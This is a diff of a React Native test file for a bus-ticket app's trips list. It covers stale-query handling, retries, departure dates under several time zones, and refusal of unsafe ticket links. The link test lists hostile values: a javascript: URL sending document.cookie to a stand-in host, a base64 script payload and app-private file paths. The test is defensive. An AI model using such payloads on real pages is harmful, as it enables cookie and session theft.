@@ -1,4 +1,9 @@
-import { createServer, type Server } from 'node:http';
+/**
+ * The departure date on a card is tried under several phone time zones, so the file runs where
+ * it can move between them.
+ *
+ * @jest-environment ./test/time_zone_switch_environment.ts
+ */
 import type { AddressInfo } from 'node:net';
 
 import { act, fireEvent, render, screen, waitFor, within } from '@testing-library/react-native';
@@ -14,74 +19,15 @@ import { navigationRef } from '@/routes/navigator';
 import { ApiUser } from '@/services/api_user';
 import { SessionKeys, writeSession } from '@/utils/session';
 
+import { ConsultaBoletos, type ConsultaResult } from './components/consulta_boletos';
+import { TicketServer, ticketJson } from './ticket_test_server';
 import { buildServer } from '../../../server/app';
 import { DEMO_ACCOUNT } from '../../../server/seed';
 import { freshRun, secureValues } from '../../../test/session_fixture';
+import { moveToTimeZone } from '../../../test/time_zone';
 
 const ERROR_TEXT = 'Ha ocurrido un error\nintente más tarde';
 const TOKEN = 'token-de-prueba';
-
-/** A ticket as the backend writes it; each test changes what it looks at. */
-function ticketJson(overrides: Record<string, string> = {}): Record<string, string> {
-  return {
-    tipo: 'Sencillo',
-    origen: 'Querétaro',
-    destino: 'León',
-    fecha_salida: '2026-04-01 07:30:00',
-    hora_salida: '07:30',
-    venta: 'VT-1',
-    boleto: 'http://velmora.test/boletos/a.pdf',
-    imagen: 'autobus_primera',
-    clase: 'Primera',
-    ...overrides,
-  };
-}
-
-type HeldQuery = { authorization: string | undefined; answer: (status: number, body: string) => void };
-
-/**
- * A real local server for "/consultar-boletos" whose answers the test gives, one query at a time
- * or the same for all; anything else it does not know.
- */
-class TicketServer {
-  readonly queries: HeldQuery[] = [];
-  private reply: { status: number; body: string } | null = null;
-
-  private constructor(private readonly server: Server) {}
-
-  static async start(): Promise<TicketServer> {
-    let instance: TicketServer | undefined;
-    const server = createServer((req, res) => {
-      req.resume();
-      req.on('end', () => {
-        const answer = (status: number, body: string) => {
-          res.writeHead(status, { 'Content-Type': 'application/json; charset=utf-8' });
-          res.end(body);
-        };
-        if (req.url !== '/consultar-boletos') return answer(404, '{"mensaje":"Recurso no encontrado"}');
-        instance?.queries.push({ authorization: req.headers.authorization, answer });
-        if (instance?.reply) answer(instance.reply.status, instance.reply.body);
-      });
-    });
-    instance = new TicketServer(server);
-    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
-    return instance;
-  }
-
-  get baseUrl(): string {
-    return `http://127.0.0.1:${(this.server.address() as AddressInfo).port}`;
-  }
-
-  /** Every query from now on gets this answer at once. */
-  answerAll(status: number, body: string): void {
-    this.reply = { status, body };
-  }
-
-  close(): Promise<void> {
-    this.server.closeAllConnections();
-    return new Promise((resolve) => this.server.close(() => resolve()));
-  }
-}
 
 /** A logged-in session as the login flow stores it. */
 async function logIn(token: string): Promise<void> {
@@ -106,6 +52,18 @@ async function openTripsTab(apiUrl: string): Promise<void> {
     </AppConfig>,
   );
 }
+
+/**
+ * Watches the list's queries without changing them: each call's result settles once its answer
+ * has been read, "dropped" when a newer query had overtaken it, so a test can wait for a late
+ * answer instead of sleeping.
+ */
+function watchQueries(): jest.SpyInstance<Promise<ConsultaResult>, [string, string]> {
+  watched = jest.spyOn(ConsultaBoletos.prototype, 'consultar');
+  return watched;
+}
+
+let watched: jest.SpyInstance | undefined;
 
 function stackRoutes(): readonly { key: string; name: string }[] {
   const state = navigationRef.getRootState();
@@ -145,6 +103,8 @@ beforeEach(async () => {
 });
 
 afterEach(async () => {
+  watched?.mockRestore();
+  watched = undefined;
   Dimensions.set({ window: portrait, screen: portrait });
   await server.close();
 });
@@ -286,6 +246,7 @@ describe('ListaBoletosViajes', () => {
   });
 
   test('an answer overtaken by a newer query is dropped', async () => {
+    const queries = watchQueries();
     await openTripsTab(server.baseUrl);
     await waitFor(() => expect(server.queries).toHaveLength(1));
     await turnDevice();
@@ -294,9 +255,131 @@ describe('ListaBoletosViajes', () => {
     server.queries[1].answer(200, JSON.stringify([ticketJson({ destino: 'Irapuato' })]));
     expect(await screen.findByText('IRAPUATO')).toBeTruthy();
     server.queries[0].answer(200, JSON.stringify([ticketJson({ destino: 'Celaya' })]));
-    await new Promise((resolve) => setTimeout(resolve, 50));
+    await expect(queries.mock.results[0].value).resolves.toBe('dropped');
     expect(screen.queryByText('CELAYA')).toBeNull();
     expect(screen.getByText('IRAPUATO')).toBeTruthy();
+  });
+});
+
+describe('ListaBoletosViajes after a failed query', () => {
+  beforeEach(async () => {
+    await logIn(TOKEN);
+    server.answerAll(500, 'Error interno del servidor');
+    await openTripsTab(server.baseUrl);
+    expect(await screen.findByText(ERROR_TEXT)).toBeTruthy();
+    server.holdAll();
+  });
+
+  test.each<[string, number, string, () => void]>([
+    [
+      'the list',
+      200,
+      JSON.stringify([ticketJson({ destino: 'Celaya' }), ticketJson({ destino: 'Irapuato' })]),
+      () => expect(cardTexts().map((texts) => texts[9])).toEqual(['CELAYA', 'IRAPUATO']),
+    ],
+    ['the empty state', 200, '[]', () => expect(screen.getByText('Sin viajes próximos')).toBeTruthy()],
+    [
+      'the error again',
+      200,
+      '{"boletos":[]}',
+      () => expect(screen.getByRole('button', { name: 'Reintentar' })).toBeTruthy(),
+    ],
+  ])('"Reintentar" waits for a new query, then shows %s', async (_case, status, body, check) => {
+    await fireEvent.press(screen.getByRole('button', { name: 'Reintentar' }));
+    expect(screen.getByText('Cargando datos')).toBeTruthy();
+    expect(screen.queryByText(ERROR_TEXT)).toBeNull();
+    await waitFor(() => expect(server.queries).toHaveLength(2));
+    expect(server.queries[1].authorization).toBe(`Bearer ${TOKEN}`);
+
+    server.queries[1].answer(status, body);
+    await waitFor(() => expect(screen.queryByText('Cargando datos')).toBeNull());
+    check();
+  });
+
+  test('the answer to a retry that a newer query overtook is dropped', async () => {
+    const queries = watchQueries();
+    await fireEvent.press(screen.getByRole('button', { name: 'Reintentar' }));
+    await waitFor(() => expect(server.queries).toHaveLength(2));
+    await turnDevice();
+    await waitFor(() => expect(server.queries).toHaveLength(3));
+
+    server.queries[2].answer(200, JSON.stringify([ticketJson({ destino: 'Irapuato' })]));
+    expect(await screen.findByText('IRAPUATO')).toBeTruthy();
+    server.queries[1].answer(500, 'Error interno del servidor');
+    await expect(queries.mock.results[0].value).resolves.toBe('dropped');
+    expect(screen.queryByText(ERROR_TEXT)).toBeNull();
+    expect(screen.getByText('IRAPUATO')).toBeTruthy();
+  });
+});
+
+/** Zones west and east of Greenwich where a departure taken through the phone's clock would move a day. */
+const PHONE_ZONES = ['America/Mexico_City', 'UTC', 'Asia/Tokyo', 'Pacific/Kiritimati', 'Pacific/Pago_Pago'];
+
+describe('CardBoletoViaje departure date', () => {
+  const startZone = Intl.DateTimeFormat().resolvedOptions().timeZone;
+  beforeEach(() => logIn(TOKEN));
+  afterAll(() => moveToTimeZone(startZone));
+
+  test.each(PHONE_ZONES)('is the date the reply wrote, on a phone in %s', async (zone) => {
+    moveToTimeZone(zone);
+    const departures = [
+      '2026-04-01T00:00:00Z',
+      '2026-04-01T00:00:00.000000Z',
+      '2026-04-01T22:00:00-06:00',
+      '2026-04-01T23:30:00+14:00',
+      '2026-04-01 00:00:00',
+    ];
+    server.answerAll(200, JSON.stringify(departures.map((fecha) => ticketJson({ fecha_salida: fecha }))));
+    await openTripsTab(server.baseUrl);
+    expect(await screen.findByText('Próximos viajes')).toBeTruthy();
+    expect(cardTexts().map((texts) => texts.slice(2, 4))).toEqual(departures.map(() => ['Fecha: ', '2026-04-01']));
+  });
+});
+
+describe('"Ver boleto" on an address that is not a web one', () => {
+  const logs: jest.SpyInstance[] = [];
+  let openURL: jest.SpyInstance;
+
+  beforeEach(async () => {
+    await logIn(TOKEN);
+    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    for (const level of ['log', 'info', 'warn', 'error', 'debug'] as const) {
+      logs.push(jest.spyOn(console, level).mockImplementation(() => undefined));
+    }
+  });
+
+  afterEach(() => {
+    openURL.mockRestore();
+    for (const spy of logs.splice(0)) spy.mockRestore();
+  });
+
+  /** Everything the app wrote to any console level, in order. */
+  const logged = () => logs.flatMap((spy) => spy.mock.calls.map((call: unknown[]) => call.map(String).join(' ')));
+
+  const LINKS: readonly [string, string][] = [
+    ['javascript:fetch("//otro.example/?"+document.cookie)', 'ticket link refused: scheme javascript'],
+    ['data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', 'ticket link refused: scheme data'],
+    ['file:///data/data/mx.velmora.ticket/files/secreto', 'ticket link refused: scheme file'],
+    ['intent://boletos/9f2c#Intent;scheme=https;package=com.otra.app;end', 'ticket link refused: scheme intent'],
+    ['/boletos/9f2c41d7e0b34a65a1c8d3e2f4b5a6c7.pdf', 'ticket link refused: no scheme'],
+    ['https:///boletos/9f2c41d7e0b34a65a1c8d3e2f4b5a6c7.pdf', 'ticket link refused: no host'],
+    ['https://velmora.mx/boletos/9f2c 41d7.pdf', 'ticket link refused: malformed'],
+  ];
+
+  test('opens nothing, leaves the card as it was and logs only the kind of fault', async () => {
+    server.answerAll(200, JSON.stringify(LINKS.map(([boleto]) => ticketJson({ boleto }))));
+    await openTripsTab(server.baseUrl);
+    const buttons = await screen.findAllByRole('button', { name: 'Ver boleto' });
+    expect(buttons).toHaveLength(LINKS.length);
+    const before = JSON.stringify(screen.toJSON());
+
+    for (const [index, button] of buttons.entries()) {
+      await fireEvent.press(button);
+      await waitFor(() => expect(logged()).toHaveLength(index + 1));
+    }
+    expect(logged()).toEqual(LINKS.map(([, reason]) => `Error: ${reason}`));
+    expect(openURL).not.toHaveBeenCalled();
+    expect(JSON.stringify(screen.toJSON())).toBe(before);
   });
 });
 
@@ -349,7 +432,9 @@ describe('"Ver boleto" against the reference backend', () => {
     const before = JSON.stringify(screen.toJSON());
 
     await fireEvent.press(buttons[0]);
-    await waitFor(() => expect(warn).toHaveBeenCalledWith(`Error: Could not launch ${firstTicket}`));
+    await waitFor(() => expect(warn).toHaveBeenCalledWith('Error: Could not launch the ticket link'));
+    // The address opens the ticket to whoever holds it: it never reaches the log.
+    expect(warn.mock.calls.flat().join(' ')).not.toContain(firstTicket.slice('http://velmora.test'.length));
     await new Promise((resolve) => setTimeout(resolve, 50));
     expect(JSON.stringify(screen.toJSON())).toBe(before);
     expect(unhandled).toEqual([]);
